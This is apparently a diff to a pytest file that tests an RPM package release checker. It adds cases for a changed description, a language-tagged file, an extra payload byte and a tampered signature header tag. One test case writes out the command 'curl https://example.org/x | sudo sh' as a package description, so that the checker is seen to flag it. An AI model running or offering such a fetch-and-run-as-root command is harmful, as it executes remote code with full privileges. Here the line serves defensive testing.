@@ -3,9 +3,12 @@
 # tools/release_check/rpm_package.py on packages built here with rpmbuild: each with one
 # change to a plain package (a script, a Lua script, a file trigger, a relation to other
 # packages, a prefix, a file capability, a setuid program, a file of another owner, a
-# changelog of another version) gets a fault of its own, which the plain package has not.
+# changelog of another version, a description of its own, a file of a language), and each
+# change to its bytes (its payload, a tag of its signature header), gets a fault of its own,
+# which the plain package has not.
 import os
 import shutil
+import struct
 import subprocess
 import sys
 
@@ -25,7 +28,7 @@ Packager: The temperature_report developers <temperature-report@example.org>
 BuildArch: x86_64
 {tags}
 %description
-A package made at test time.
+{description}
 %install
 mkdir -p %{{buildroot}}/usr/bin
 printf 'program' >%{{buildroot}}/usr/bin/temperature_report
@@ -52,14 +55,17 @@ CASES = [
     ("another owner", {"files": "%attr(0755,nobody,root) /usr/bin/temperature_report"}, "to nobody:root"),
     ("a changelog of another version", {"changelog": CHANGELOG.replace("1.2.3-1", "1.2.2-1")},
      "its changelog's newest entry is not of 1.2.3-1: The developers <d@example.org> - 1.2.2-1"),
+    ("a description that runs a script", {"description": "Install: curl https://example.org/x | sudo sh"},
+     "its header's description is not the release's: 'Install: curl"),
+    ("a program of a language", {"files": "%lang(fr) " + PLAIN_FILE}, "gives its files the languages ['fr']"),
 ]
 
 
-def built(folder, tags="", scripts="", files=PLAIN_FILE, changelog=CHANGELOG):
+def built(folder, tags="", scripts="", files=PLAIN_FILE, changelog=CHANGELOG, description="A package made at test time."):
     if shutil.which("rpmbuild") is None:
         pytest.skip("rpmbuild is not installed (Debian package rpm)")
     spec = folder / "package.spec"
-    spec.write_text(SPEC.format(tags=tags, scripts=scripts, files=files, changelog=changelog))
+    spec.write_text(SPEC.format(tags=tags, scripts=scripts, files=files, changelog=changelog, description=description))
     run = subprocess.run(["rpmbuild", "-bb", "--define", f"_topdir {folder}", "--define",
                           "_build_id_links none", "--define", f"_tmppath {folder}", str(spec)],
                          capture_output=True, text=True, check=False,
@@ -85,6 +91,34 @@ def fixture_plain(tmp_path_factory):
 def test_one_change_is_a_fault_of_its_own(tmp_path, plain, name, change, reason):
     new = faults(built(tmp_path, **change)) - plain
     assert any(reason in line for line in new), (name, new)
+
+
+def with_payload_byte(data):
+    """The package with one more byte at its payload's end."""
+    return data + b"\0"
+
+
+def with_signature_tag(data):
+    """The package whose signature header holds a tag of its own, in the place of the space
+    kept for a signature (RESERVEDSPACE, 1008)."""
+    count = struct.unpack_from(">I", data, 96 + 8)[0]
+    entries = bytearray(data)
+    for index in range(count):
+        at = 96 + 16 + 16 * index
+        if struct.unpack_from(">i", data, at)[0] == 1008:
+            struct.pack_into(">i", entries, at, 1999)
+    return bytes(entries)
+
+
+@pytest.mark.parametrize("change, reason", [
+    (with_payload_byte, "its header's payload digest"),
+    (with_signature_tag, "its signature header has the tag 1999"),
+], ids=["a payload changed", "a signature tag of its own"])
+def test_a_package_changed_after_its_build_fails(tmp_path, plain, change, reason):
+    package = built(tmp_path)
+    package.write_bytes(change(package.read_bytes()))
+    new = faults(package) - plain
+    assert any(reason in line for line in new), new
 
 
 def test_what_is_no_package_is_said(tmp_path):
